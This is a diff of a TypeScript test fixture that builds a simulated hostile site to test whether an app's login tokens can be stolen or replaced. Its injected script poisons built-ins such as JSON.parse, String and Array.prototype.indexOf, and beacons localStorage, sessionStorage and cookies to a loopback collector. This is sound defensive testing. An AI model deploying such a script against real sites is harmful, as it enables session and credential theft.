@@ -25,7 +25,7 @@ import type { AddressInfo } from 'node:net';
  *   <ordering>/bounce?ms=N&to=URL   a logged-in-looking page that leaves for URL N ms after load
  *   hostile /steal                  redefines Array.prototype.indexOf, JSON.parse, String and
  *                                   Storage.prototype.setItem, reads and deletes window marks,
- *                                   keeps a token of its own and beacons its storage, cookies,
+ *                                   keeps a token of its own (storage and a cookie) and beacons its storage, cookies,
  *                                   marks and every call it sees to the collector
  *   hostile /steal?hang=1           the same page, whose response never ends (never loads)
  *   hostile /clean                  a plain page of the hostile origin, to read its storage
@@ -39,6 +39,9 @@ export const FOREIGN_TOKEN = 'foreign-token-value';
 /** A site that tries every trick to read or replace the app's login. */
 export const HOSTILE_SITE = 'hostile';
 export const HOSTILE_TOKEN = 'hostile-token-value';
+/** What every hostile page keeps of its own: storage keys and a cookie, all holding HOSTILE_TOKEN. */
+export const HOSTILE_STORAGE_KEYS = ['userToken', 'customerSession'] as const;
+export const HOSTILE_COOKIE = 'hostileSid';
 /** Where hostile pages send what they found (a host of the same loopback server). */
 export const COLLECTOR_SITE = 'collector';
 
@@ -138,8 +141,8 @@ function hostileScript(collector: string): string {
   var report = function () {
     post('state', { local: dump(localStorage), session: dump(sessionStorage), cookie: document.cookie, marks: marks() });
   };
-  realSet.call(localStorage, 'userToken', ${JSON.stringify(HOSTILE_TOKEN)});
-  realSet.call(localStorage, 'customerSession', ${JSON.stringify(HOSTILE_TOKEN)});
+  ${HOSTILE_STORAGE_KEYS.map((key) => `realSet.call(localStorage, ${JSON.stringify(key)}, ${JSON.stringify(HOSTILE_TOKEN)});`).join('\n  ')}
+  document.cookie = ${JSON.stringify(`${HOSTILE_COOKIE}=${HOSTILE_TOKEN}; path=/`)};
   Array.prototype.indexOf = function () { post('indexOf', [].slice.call(arguments)); return 0; };
   window.String = function (value) { post('String', value); return ${JSON.stringify('alpha.localhost')}; };
   JSON.parse = function (text) { post('JSON.parse', text); return { local: {}, session: {} }; };
